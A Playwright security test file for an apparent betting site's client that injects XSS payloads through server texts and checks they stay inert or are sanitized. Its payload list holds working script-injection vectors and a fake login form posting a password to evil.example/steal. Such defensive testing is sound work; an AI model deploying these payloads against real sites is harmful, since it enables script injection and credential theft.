// Hostile server texts: the reference server puts script and markup payloads in place of every text
// that a screen shows (the content-override hook), and the screens that show them are visited in
// both layouts. No script may run (no dialog, no global flag, no attempt refused by the policy),
// markup must show as text except in the rich texts (news and promotion bodies), and there only what
// the sanitizer allows may reach the page.
//
// The policy alone would stop most of these scripts, so a flag that stays unset proves little: the
// page itself is searched for event attributes, script addresses and elements of the payload.
import type { APIRequestContext, BrowserContext, Page } from '@playwright/test'
import {
  test,
  expect,
  admin,
  pressLobbyPlatform,
  pressPlatform,
  signInThroughApi,
  skipNews,
  settled,
  signInPastNews,
} from '../support.ts'

// Every element a payload makes carries data-hostile, so that it can be told from the client's own.
const PAYLOADS = [
  '<img data-hostile src=x onerror="window.__pwned=1;alert(1)">',
  '<script data-hostile>window.__pwned=1;alert(1)</script>',
  '<svg data-hostile onload="window.__pwned=1;alert(1)"><circle r="4"></circle></svg>',
  '<a data-hostile href="javascript:window.__pwned=1;alert(1)">看這裡</a> javascript:window.__pwned=1',
  '<iframe data-hostile srcdoc="<script>parent.__pwned=1;alert(1)</script>"></iframe>',
  '"><img data-hostile src=x onerror=window.__pwned=1>{{ (window.__pwned = 1) }}<span data-hostile style="color: rgb(200, 22, 29)">紅字</span>',
  '<math data-hostile><mtext><table><mglyph><style><img data-hostile src=x onerror="window.__pwned=1;alert(1)">',
  '<form data-hostile action="https://evil.example/steal"><input data-hostile type="password" name="sPasswd"><select data-hostile><option data-hostile>銀行</option></select><textarea data-hostile></textarea><button data-hostile>登入</button></form>',
]
/**
 * Sent as the override's link rather than its payload, for the fields that hold an address. It
 * sets the same flag and opens a dialog, so if it were followed, both traces and the dialog list
 * would show it.
 */
const LINK = 'javascript:window.__pwned=1;alert(1)'

/** Where server markup is shown formatted; everywhere else a payload must stay text. */
const RICH = '.sanitizedHtml'

/**
 * Type declarations only, with no effect at run time. They let the callbacks that run inside the
 * browser name the two window fields without casts.
 */
declare global {
  interface Window {
    /**
     * Typed unknown because the value does not matter: traces reports anything other than
     * undefined, so a payload that stored 0 or false would still be found.
     */
    __pwned?: unknown
    /**
     * Optional because the init script creates it in each document. A reader must allow for a
     * document where it is missing, as traces does with an empty list.
     */
    __hostileViolations?: string[]
  }
}

/**
 * The messages gather over a whole test and are not cleared between payloads, so a dialog opened
 * in one step also fails the checks of later steps. The first failing label is the one that points
 * to the cause.
 */
interface Watch {
  dialogs: string[]
}

/** Dialogs of every page, and every policy violation from each document's first script on. */
async function watch(page: Page, context: BrowserContext): Promise<Watch> {
  // The handlers below keep writing to this object after it is returned, so a test that holds it
  // sees dialogs opened later without asking again.
  const w: Watch = { dialogs: [] }
  // Covers pages opened after this call, such as pop-ups. The page at hand already exists and will
  // not raise the context's page event again, so it gets its own handler below. Each dialog has to
  // be dismissed here, because Playwright leaves it open once a listener is attached, and an open
  // dialog blocks the page.
  context.on('page', (p) => p.on('dialog', (d) => void (w.dialogs.push(d.message()), d.dismiss())))
  page.on('dialog', (d) => {
    w.dialogs.push(d.message())
    void d.dismiss()
  })
  // An init script applies only to documents created after it is added, so watch has to be called
  // before the first navigation. It runs again in each new document and frame, ahead of their own
  // scripts, so the list starts empty on each full load and must be read before the next one.
  await context.addInitScript(() => {
    window.__hostileViolations = []
    document.addEventListener('securitypolicyviolation', (e) => {
      // The sanitizer parses the markup into a detached document (DOMParser), which shares the
      // page's policy: Chromium reports the inline handlers and style blocks it meets there, though
      // that document never runs or applies anything and the sanitizer drops them before the markup
      // reaches the page (which the search of the page below checks).
      if (/sanitizedHtml|purify/i.test(e.sourceFile) && e.blockedURI === 'inline') return
      // Stored as plain strings, because the list is later returned from the browser to the test,
      // where an event object would not survive serialisation.
      window.__hostileViolations?.push(
        `${e.effectiveDirective} ${e.blockedURI} ${e.sourceFile}:${e.lineNumber}`,
      )
    })
  })
  return w
}

/** What a payload left in the page and its frames that it must not have. */
async function traces(page: Page): Promise<string[]> {
  const found: string[] = []
  // Covers the main frame and the nested ones, because a query in the main document does not reach
  // into the document of a frame.
  for (const frame of page.frames()) {
    // The callback runs in the browser and cannot see this module's constants, so RICH is handed
    // over as an argument. If the evaluation is rejected, for instance because the frame was
    // detached meanwhile, that frame adds no findings.
    const list = await frame
      .evaluate((rich) => {
        const out: string[] = []
        // Compared with undefined rather than tested for truth, so that a falsy value also counts
        // as a script having run.
        if (window.__pwned !== undefined) out.push('window.__pwned is set')
        for (const v of window.__hostileViolations ?? []) out.push(`policy refused: ${v}`)
        const scriptAddress = /^\s*(javascript|vbscript|data):/i
        // Walks all elements of the document, the client's own included, so the attribute and tag
        // rules below bind the client's markup as well as the payload's.
        for (const el of Array.from(document.querySelectorAll('*'))) {
          // HTML elements give their tag name in upper case while SVG and MathML elements keep the
          // case they have, so both are brought to lower case before the comparisons.
          const tag = el.tagName.toLowerCase()
          for (const attr of Array.from(el.attributes)) {
            const name = attr.name.toLowerCase()
            // Ignored characters first, as the browser does: "java\tscript:" is "javascript:".
            // eslint-disable-next-line no-control-regex
            const value = attr.value.replace(/[\u0000-\u0020]/g, '')
            // Matches any attribute whose name begins with "on", not a list of known events.
            // Listeners added by script leave no attribute and are not reported.
            if (name.startsWith('on')) out.push(`<${tag} ${name}>`)
            if (
              ['href', 'src', 'action', 'formaction', 'xlink:href', 'data'].includes(name) &&
              scriptAddress.test(value)
            )
              out.push(`<${tag} ${name}="${attr.value}">`)
            // Reported whatever its content, since srcdoc turns a text into a whole document and
            // its value would escape the address test above.
            if (name === 'srcdoc') out.push(`<${tag} srcdoc>`)
          }
          // Refused anywhere in the page, with or without the payload's mark. An object or embed
          // can load active content, and a base element would change where relative addresses
          // lead.
          if (['object', 'embed', 'base'].includes(tag)) out.push(`<${tag}>`)
          // Scripts with a src attribute pass, since the client itself is loaded that way. One
          // without it is reported even if the policy kept it from running.
          if (tag === 'script' && !el.hasAttribute('src')) out.push('an inline <script>')
          // Position is judged first, then the tag. Outside the rich texts any marked element is a
          // finding, since the payload should have stayed text there. Inside them a marked span, a
          // or img is accepted, while a marked input is reported, so formatting may stay but form
          // fields, frames and foreign markup may not.
          if (el.hasAttribute('data-hostile')) {
            if (!el.closest(rich)) out.push(`<${tag} data-hostile> outside the rich texts`)
            else if (
              [
                'script',
                'iframe',
                'svg',
                'math',
                'style',
                'form',
                'input',
                'button',
                'select',
                'option',
                'textarea',
                'object',
                'embed',
              ].includes(tag)
            )
              out.push(`<${tag} data-hostile> kept by the sanitizer`)
          }
        }
        return out
      }, RICH)
      .catch(() => [] as string[])
    // The frame's address goes in front of each finding, so a failure shows whether the main page
    // or a nested frame held it.
    found.push(...list.map((t) => `${frame.url()}: ${t}`))
  }
  return found
}

/**
 * Call this after checking that the payload has been shown. A page that has not yet drawn the text
 * has nothing to find and would pass without proving anything.
 */
async function expectInert(page: Page, w: Watch, label: string) {
  // Long enough for a payload's picture to fail loading and a handler, if any, to have run.
  await page.waitForTimeout(300)
  // Compared with an empty list rather than by length, so that a failure prints the findings
  // themselves.
  expect(await traces(page), label).toEqual([])
  expect(w.dialogs, label).toEqual([])
}

/** A fresh load of `path` (from a blank page, so the payload is read anew), settled. */
async function openFresh(page: Page, path: string) {
  // The routes differ only after the "#", so going straight from one to another would keep the
  // same document, with the texts it has already read. Leaving for a blank page forces a real
  // load, which also starts a new list of violations.
  await page.goto('about:blank')
  await page.goto(path)
  await settled(page)
}

/** From the home page to a platform's lobby, through the kind "電子" (a deep link finds no site content yet). */
async function openLobby(page: Page, isMobile: boolean, platform: string) {
  await openFresh(page, '/#/main')
  await pressLobbyPlatform(page, isMobile, platform)
  await settled(page)
}

/** A text shown as it came: the payload's own characters, markup and all. */
async function expectText(page: Page, selector: string, payload: string) {
  // Only the first match is examined, so a selector must be narrow enough that its first element
  // is one whose text the override replaces.
  const shown = page.locator(selector).first()
  // This waits for the element, but the text below is read once without retrying. Where a text
  // arrives later than its element, the caller has to wait for it first. Attached is enough, so a
  // line that is scrolled or hidden also counts.
  await expect(shown).toBeAttached()
  // Had the markup been parsed, its tags would be elements and absent from textContent, so finding
  // the whole payload proves it was put in as text. Containing is enough, because the screen may
  // add words of its own around it.
  expect(await shown.textContent()).toContain(payload)
}

/**
 * The body chooses what is replaced: payload for texts, link for addresses, and endpoints to limit
 * the change to the named server scripts. Send it before the page loads, since a screen already
 * drawn keeps the text it has read.
 */
const override = (request: APIRequestContext, body: Record<string, unknown>) =>
  admin(request, 'content-override', body)

test.describe('hostile server texts', () => {
  // Most tests here run all eight payloads in a single test, with several full loads and a 300 ms
  // pause at each check, so they need far more time than a test of one screen.
  test.describe.configure({ timeout: 240_000 })

  test('home page: marquee, kinds, platforms, member name and the news pop-up with its detail', async ({
    page,
    context,
    request,
    baseURL,
    isMobile,
  }) => {
    const w = await watch(page, context)
    // Signed in without skipping the news, because this test needs the pop-up to open. The session
    // is also what gives the desktop header an account name to show.
    await signInThroughApi(request, context, baseURL!)
    for (const [i, payload] of PAYLOADS.entries()) {
      await test.step(`payload ${i + 1}`, async () => {
        await override(request, { payload })
        await openFresh(page, '/#/main')
        await expectText(page, '.marquee-line', payload)
        // The two layouts draw the same server texts through different components, so each has its
        // own selectors, and the project's isMobile setting decides which are present.
        if (isMobile) {
          await expectText(page, '[data-screen="contentGamePlatformListAPP"] button', payload)
          await expectText(page, '.contentWeb__kindSlide.swiper-slide-active .platformTile', payload)
        } else {
          await expectText(page, '[data-screen="contextGamePlatformWeb"] [role="tab"]', payload)
          await expectText(page, '.contextGamePlatformPageWeb__platform', payload)
          await expectText(page, '.contextGamePlatformPageWeb__words', payload)
          await expectText(page, '[data-screen="headerInfoWeb"] [data-test="account"]', payload)
        }

        const list = page.locator('[data-screen="newsAlert"]')
        await expect(list).toBeVisible()
        await expectText(page, '[data-screen="newsAlert"] .newsAlert__itemTitle', payload)
        await expectText(page, '[data-screen="newsAlert"] [data-test="news-badge"]', payload)
        // Checked before the detail is opened, so that a finding from the list is reported under
        // its own label and not under the detail's.
        await expectInert(page, w, `home, payload ${i + 1}`)

        await list.locator('[data-test="news-item"]').first().click()
        const detail = page.locator('[data-screen="newsContentAlert"]')
        await expect(detail).toBeVisible()
        await expectText(page, '[data-test="news-content-title"]', payload)
        // The body is rich text: formatted, but only what the sanitizer keeps.
        await expect(detail.locator('[data-test="news-content-body"]')).toHaveClass(/sanitizedHtml/)
        await expectInert(page, w, `news detail, payload ${i + 1}`)
      })
    }
  })

  test('promotions: titles as text, bodies sanitized, in the list and the detail', async ({
    page,
    context,
    request,
    isMobile,
  }) => {
    const w = await watch(page, context)
    for (const [i, payload] of PAYLOADS.entries()) {
      await test.step(`payload ${i + 1}`, async () => {
        await override(request, { payload })
        await openFresh(page, '/#/Discount')
        // The phone layout unfolds the body inside the list entry, while the desktop layout opens
        // it in a separate dialog, so the rich text is looked for in a different place in each.
        if (isMobile) {
          const entry = page.locator('[data-screen="contentDiscount"] [data-test="promotion"]').first()
          await expectText(page, '[data-screen="contentDiscount"] .contentDiscount__title', payload)
          await entry.getByRole('button', { name: '查看詳情' }).click()
          await expect(entry).toHaveAttribute('data-expanded', 'true')
          // Makes sure the body has been drawn before the page is searched. Otherwise the search
          // could pass merely because the sanitized part was not there yet.
          await expect(entry.locator(RICH)).toBeAttached()
        } else {
          const web = page.locator('[data-screen="contentDiscountWeb"]')
          await expectText(page, '[data-screen="contentDiscountWeb"] .contentDiscountWeb__title', payload)
          await expectText(
            page,
            '[data-screen="contentDiscountWeb"] .contentDiscountWeb__tab:nth-child(2)',
            payload,
          )
          // A press by event: the longest payload, as a type title, widens the tab column until the
          // list is pushed out of view (a layout matter, not what is checked here).
          await web.locator('[data-test="promotion"]').first().dispatchEvent('click')
          const dialog = page.locator('[data-screen="contentDiscountAlert"]')
          await expect(dialog).toBeAttached()
          await expect(dialog.locator(RICH)).toBeAttached()
        }
        await expectInert(page, w, `promotions, payload ${i + 1}`)
      })
    }
  })

  // The counterpart to the searches for forbidden elements: a sanitizer that removed everything
  // would pass those, but fails here because the permitted span has to survive with its style.
  test('a styled span in a rich text keeps its colour; elsewhere it is text', async ({
    page,
    context,
    request,
  }) => {
    const w = await watch(page, context)
    // Index 5 is the sixth payload, the one that ends in a coloured span after a picture with a
    // handler. The same string thus holds both something to keep and something to drop.
    const payload = PAYLOADS[5] ?? ''
    // Limited to the news script, so the other texts of the home page keep their normal values.
    await override(request, { payload, endpoints: ['news/news.php'] })
    await page.goto('/#/main')
    await page.locator('[data-screen="newsAlert"] [data-test="news-item"]').first().click()
    const span = page.locator('[data-test="news-content-body"] span[data-hostile]')
    await expect(span).toHaveText('紅字')
    // Reads the computed colour, so the style attribute must have passed the sanitizer and also
    // have been applied by the browser under the page's policy.
    await expect(span).toHaveCSS('color', 'rgb(200, 22, 29)')
    await expectText(page, '[data-test="news-content-title"]', payload)
    await expectInert(page, w, 'styled span')
  })

  test('customer service chat lines', async ({ page, context, request }) => {
    const w = await watch(page, context)
    for (const [i, payload] of PAYLOADS.entries()) {
      await test.step(`payload ${i + 1}`, async () => {
        await override(request, { payload })
        await openFresh(page, '/#/PromotionReg')
        // The chat is opened from the registration page, so no sign-in is needed in this test.
        await page.getByRole('button', { name: '在線客服' }).first().click()
        const box = page.locator('[data-screen="memberServiceContent"]')
        await expect(box.locator('.chat__bubble').first()).toBeAttached()
        expect(await box.locator('.chat__bubble').first().textContent()).toContain(payload)
        await expectInert(page, w, `chat, payload ${i + 1}`)
      })
    }
  })

  test('game lobby names and the ranking list', async ({ page, context, request, baseURL, isMobile }) => {
    const w = await watch(page, context)
    // The news is skipped here, unlike in the home page test, so that its pop-up does not cover
    // the platform that openLobby has to press.
    await signInPastNews(request, context, baseURL!)
    for (const [i, payload] of PAYLOADS.entries()) {
      await test.step(`payload ${i + 1}`, async () => {
        // Platform names stay: the lobby route finds its platform by name.
        await override(request, { payload, endpoints: ['lobby/get_lobby_list.php'] })
        await openLobby(page, isMobile, '金龍電子')
        await expectText(page, '[data-screen="contentGameLobby"] .gameTile__name', payload)
        await expectInert(page, w, `lobby, payload ${i + 1}`)

        // Sent without endpoints and only after the lobby has been visited, because it replaces
        // the platform names too, and openLobby needs the real name to find its platform.
        await override(request, { payload })
        await openFresh(page, '/#/RankingList')
        const ranking = page.locator('[data-screen="contentRankingList"]')
        // Other members' accounts are masked: three characters in the middle give way to "***".
        const chars = Array.from(payload)
        // Rounding down puts the odd character in the tail. With 55 characters the start is 26, so
        // 26 stay in front, 3 are replaced and 26 follow; with 56 the start is still 26 and 27
        // follow. Array.from counts whole code points, so a character outside the basic plane is
        // not cut in half.
        const start = Math.floor((chars.length - 3) / 2)
        const masked = [...chars.slice(0, start), '***', ...chars.slice(start + 3)].join('')
        await expect(ranking.locator('[data-test="ranking-row"]').first()).toBeAttached()
        expect(await ranking.locator('[data-test="ranking-row"]').first().textContent()).toContain(masked)
        // The member's own account is not masked, so the full payload is expected here, unlike in
        // the rows above.
        await expectText(page, '[data-screen="contentRankingList"] [data-test="my-account"]', payload)
        await expectInert(page, w, `ranking, payload ${i + 1}`)
      })
    }
  })

  test('member centre: trade items and details, VIP names, the member data and the editors', async ({
    page,
    context,
    request,
    baseURL,
    isMobile,
  }) => {
    const w = await watch(page, context)
    await signInPastNews(request, context, baseURL!)
    for (const [i, payload] of PAYLOADS.entries()) {
      await test.step(`payload ${i + 1}`, async () => {
        await override(request, { payload })
        await openFresh(page, '/#/member/TradeRecord')
        const list = page.locator('[data-screen="tradeRecord"]')
        // The range is set first so that the list holds trades whose details can be opened.
        await list.locator('[data-quick="LastWeek"]').click()
        await list.locator('[data-test="trade-details"]').first().click()
        await expectText(page, '[data-test="trade-alert-List"]', payload)
        await expectInert(page, w, `trade records, payload ${i + 1}`)

        await openFresh(page, '/#/member/MemberAccount')
        // The card's name is looked for in the desktop layout only, but the search for traces
        // below runs on the account page in both.
        if (!isMobile) await expectText(page, '[data-test="vip-card-name"]', payload)
        await expectInert(page, w, `account page, payload ${i + 1}`)

        await openFresh(page, '/#/member/MemberManagement')
        await expectText(page, '[data-test="management-account"]', payload)
        await expectText(page, '[data-test="management-line"] [data-test="editor-value"]', payload)
        await expectText(page, '[data-test="management-email"] [data-test="editor-value"]', payload)
        await page.locator('[data-test="management-line"] [data-test="editor-edit"]').click()
        // An input's current value is a property and does not appear in textContent, so expectText
        // cannot be used. The comparison is with the whole value, so the editor must neither trim
        // nor escape the payload.
        await expect(page.locator('[data-test="management-line"] input')).toHaveValue(payload)
        await expectInert(page, w, `member management, payload ${i + 1}`)

        await openFresh(page, '/#/member/DepositPage')
        // The two texts sit on different tabs of the page, so each tab is opened before its text
        // is read.
        await page.locator('[data-tab="99"]').click()
        await expectText(page, '[data-test="deposit-status"]', payload)
        await page.locator('[data-tab="4"]').click()
        await expectText(page, '[data-test="store-card"]', payload)
        await expectInert(page, w, `deposit page, payload ${i + 1}`)

        await openFresh(page, '/#/member/WithdrawPage')
        // The conditions arrive after the gate, which is all the overlay waits for.
        await expect(page.locator('[data-test="withdraw-AccountBank"]')).not.toBeEmpty()
        // Relies on the wait above, because expectText reads the text only once and an element
        // that is attached but still empty would fail.
        await expectText(page, '[data-test="withdraw-AccountBank"]', payload)
        await expectText(page, '[data-test="withdraw-AccountBranch"]', payload)
        await expectInert(page, w, `withdrawal page, payload ${i + 1}`)
      })
    }
  })

  test('bets, mail and announcements: venues, bet details, mail titles and senders as text, bodies sanitized', async ({
    page,
    context,
    request,
    baseURL,
  }) => {
    const w = await watch(page, context)
    await signInPastNews(request, context, baseURL!)
    for (const [i, payload] of PAYLOADS.entries()) {
      await test.step(`payload ${i + 1}`, async () => {
        await override(request, { payload })
        await openFresh(page, '/#/member/BetRecord')
        const bets = page.locator('[data-screen="betRecord"]')
        await bets.locator('[data-quick="LastWeek"]').click()
        await expectText(page, '[data-test="bet-row"] td', payload)
        await bets.locator('[data-test="bet-details"]').first().click()
        // Each of these fields of the alert is checked by itself, so one that was drawn as markup
        // cannot hide behind another that shows the payload correctly.
        for (const field of ['MemberAccount', 'GameType', 'DrawPeriod', 'BetStatus', 'Odds'])
          await expectText(page, `[data-test="bet-alert-${field}"]`, payload)
        await page.locator('[data-test="bet-alert-close"]').click()
        await page.locator('[data-tab="statistics"]').click()
        // Scoped to the statistics screen, because the bet list has a quick range button with the
        // same mark and its range is chosen separately.
        await page.locator('[data-screen="betRecordList"] [data-quick="LastWeek"]').click()
        await expectText(page, '[data-test="bet-venue"] .betRecordList__name', payload)
        await expectInert(page, w, `bet records, payload ${i + 1}`)

        await openFresh(page, '/#/member/MemberMail')
        await expectText(page, '[data-test="mail-title"]', payload)
        await page.locator('[data-test="mail-row"]').first().click()
        await expectText(page, '[data-test="mail-alert-title"]', payload)
        await expectText(page, '[data-test="mail-alert-sender"]', payload)
        // The two selectors are joined without a space, so the body element itself must be the
        // rich text container. This ties the exemption made in traces to this very element.
        await expect(page.locator(`[data-test="mail-alert-body"]${RICH}`)).toBeAttached()
        await expectInert(page, w, `mailbox, payload ${i + 1}`)

        await openFresh(page, '/#/member/NewMessage')
        await expectText(page, '[data-test="news-title"]', payload)
        await expect(page.locator(`[data-test="news-body"]${RICH}`).first()).toBeAttached()
        await expectInert(page, w, `announcements, payload ${i + 1}`)
      })
    }
  })

  test('payout pages: the card, the bank suggestions and the USDT networks', async ({
    page,
    context,
    request,
    baseURL,
  }) => {
    const w = await watch(page, context)
    // Done once before the loop, while the sign-in is repeated inside it. Clearing only the named
    // cookie below leaves the context's other cookies in place.
    await skipNews(context, baseURL!)
    for (const [i, payload] of PAYLOADS.entries()) {
      await test.step(`payload ${i + 1}`, async () => {
        await override(request, { payload })
        // Each pass ends signed in as moon999, so the session is dropped and the default account
        // signed in again. Without this the next pass would open the card page as the member who
        // has no card.
        await context.clearCookies({ name: 'm_user_c_cookie' })
        await signInThroughApi(request, context, baseURL!)
        await openFresh(page, '/#/member/MemberBankPage')
        await expectText(page, '[data-test="bank-card"]', payload)
        await expectInert(page, w, `bank card page, payload ${i + 1}`)

        await openFresh(page, '/#/member/MemberAddUSDT')
        await expectText(page, '[data-test="usdt-network"] option:nth-child(2)', payload)
        await expectInert(page, w, `add-USDT form, payload ${i + 1}`)

        // Seeded without a card, so the add-bank form is offered.
        await context.clearCookies({ name: 'm_user_c_cookie' })
        await signInThroughApi(request, context, baseURL!, 'moon999')
        await openFresh(page, '/#/member/MemberAddBank')
        const field = page.locator('[data-test="bank-nPay_card"]')
        // A key press in the field brings up the suggestions, which come from the server and so
        // carry the payload.
        await field.press('Backspace')
        await expectText(page, '[data-test="bank-suggestion"]', payload)
        await page.locator('[data-test="bank-suggestion"]').first().click()
        // Choosing a suggestion copies the server's text into an input, a second way for it to
        // reach the page, and it must arrive there character for character.
        await expect(field).toHaveValue(payload)
        await expectText(page, '[data-test="bank-chosen-name"]', payload)
        await expectInert(page, w, `add-bank form, payload ${i + 1}`)
      })
    }
  })

  test('agent and share pages: member accounts, link titles and friends', async ({
    page,
    context,
    request,
    baseURL,
  }) => {
    const w = await watch(page, context)
    await skipNews(context, baseURL!)
    for (const [i, payload] of PAYLOADS.entries()) {
      await test.step(`payload ${i + 1}`, async () => {
        await override(request, { payload })
        await context.clearCookies({ name: 'm_user_c_cookie' })
        // The member list and promotion links are visited as agent001. The share page further down
        // is visited as the default account, so the session is changed within each pass and set
        // back here on the next.
        await signInThroughApi(request, context, baseURL!, 'agent001')
        await openFresh(page, '/#/member/MemberList')
        await expectText(page, '[data-test="member-account"]', payload)
        await page.locator('[data-test="member-details"]').first().click()
        await expectText(page, '[data-test="member-alert-account"]', payload)
        await expectInert(page, w, `member list, payload ${i + 1}`)

        await openFresh(page, '/#/member/PromoteLink')
        await expectText(page, '[data-test="link-title"]', payload)
        // Opens only the alert that quotes the link's title. The deletion is not confirmed, so the
        // link is still there for the next payload.
        await page.locator('[data-test="link-delete"]').first().click()
        await expectText(page, '[data-test="delete-alert-title"]', payload)
        await expectInert(page, w, `promotion links, payload ${i + 1}`)

        await context.clearCookies({ name: 'm_user_c_cookie' })
        await signInThroughApi(request, context, baseURL!)
        await openFresh(page, '/#/member/ShareMakeFortunePage')
        await page.locator('[data-test="share-go"]').click()
        await page.getByRole('tab', { name: '分享紀錄' }).click()
        await expectText(page, '[data-test="friend-row"]', payload)
        await page.getByRole('tab', { name: '分享回饋' }).click()
        // The rebate tab has a range of its own, which is set before its rows are read.
        await page.locator('[data-quick="LastWeek"]').click()
        await expectText(page, '[data-test="rebate-row"]', payload)
        await expectInert(page, w, `share page, payload ${i + 1}`)
      })
    }
  })

  test('the login message line after a refused sign-in, and the maintenance message', async ({
    page,
    context,
    request,
  }) => {
    const w = await watch(page, context)
    for (const [i, payload] of PAYLOADS.entries()) {
      await test.step(`payload ${i + 1}`, async () => {
        // Only the answer of the login script is replaced, so the rest of the page, including the
        // captcha needed to submit the form, works as usual.
        await override(request, { payload, endpoints: ['member/login.php'] })
        await page.goto('about:blank')
        await page.goto('/#/login')
        const form = page.locator('[data-screen="loginPage"]')
        const captcha = form.locator('[data-field="captcha"]')
        // Waits until the digits have arrived, because the text is read once further down and
        // submitting without it would not test the refused password.
        await expect(captcha).toHaveText(/^\d+$/)
        // An account of its own per payload: failed sign-ins count against the account.
        await form
          .locator('input[name="sAccount"]')
          .fill(`hostile${i}${test.info().project.name}`.slice(0, 16))
        await form.locator('input[name="sPasswd"]').fill('wrong1234')
        await form.locator('input[name="nVscode"]').fill((await captcha.textContent())?.trim() ?? '')
        await form.locator('button[type="submit"]').click()
        // The line is empty until the server answers, so this wait has to come before the single
        // read of its text.
        await expect(form.locator('[role="alert"]')).not.toBeEmpty()
        expect(await form.locator('[role="alert"]').textContent()).toContain(payload)
        await expectInert(page, w, `login line, payload ${i + 1}`)

        // Sends an override that names no payload before the second half, where the hostile text
        // comes through the maintenance hook instead.
        await override(request, {})
        await admin(request, 'maintenance', { on: true, msg: payload })
        await page.goto('about:blank')
        await page.goto('/#/main')
        await expect(page).toHaveURL(/#\/maintain$/)
        await expectText(page, '[data-screen="MaintainView"] .maintain__msg', payload)
        await expectInert(page, w, `maintenance, payload ${i + 1}`)
        // Ends the maintenance within the step, because the next payload begins at the login page
        // and needs the site open again.
        await admin(request, 'maintenance', { on: false, msg: '' })
      })
    }
  })

  test('script addresses in banners, platforms, lobby games and the LINE link are not followed', async ({
    page,
    context,
    request,
    baseURL,
    isMobile,
  }) => {
    const w = await watch(page, context)
    await signInThroughApi(request, context, baseURL!)
    // Replaces addresses and leaves the texts alone, so platforms and buttons can still be found
    // below by their names.
    await override(request, { link: LINK })
    await skipNews(context, baseURL!)

    await page.goto('/#/main')
    await settled(page)
    await page.locator('[data-screen="contextSwiperWeb"] .swiper-slide-active').first().click()
    await expectInert(page, w, 'banner')
    // The press on the banner must have led nowhere, so the route is still the home page.
    await expect(page).toHaveURL(/#\/main$/)

    // QL真人 launches embedded: its frame must not be given the script address.
    await pressPlatform(page, isMobile, '真人', 'QL真人')
    // A fixed pause, because the expected result is that nothing happens and there is no event to
    // wait for. It gives the launch time to open a frame or page before the search.
    await page.waitForTimeout(1500)
    await expectInert(page, w, 'platform')

    await openLobby(page, isMobile, '金龍電子')
    await page.locator('[data-screen="contentGameLobby"] .gameTile').first().click()
    await page.waitForTimeout(1500)
    await expectInert(page, w, 'lobby game')

    await page.goto('/#/Service')
    await settled(page)
    const join = page.getByRole('button', { name: '加入' })
    // The button may be absent, in which case only the page as loaded is checked.
    if ((await join.count()) > 0) await join.first().click()
    await page.waitForTimeout(500)
    await expectInert(page, w, 'LINE link')
    expect(page.url()).not.toMatch(/^javascript:/)
  })
})
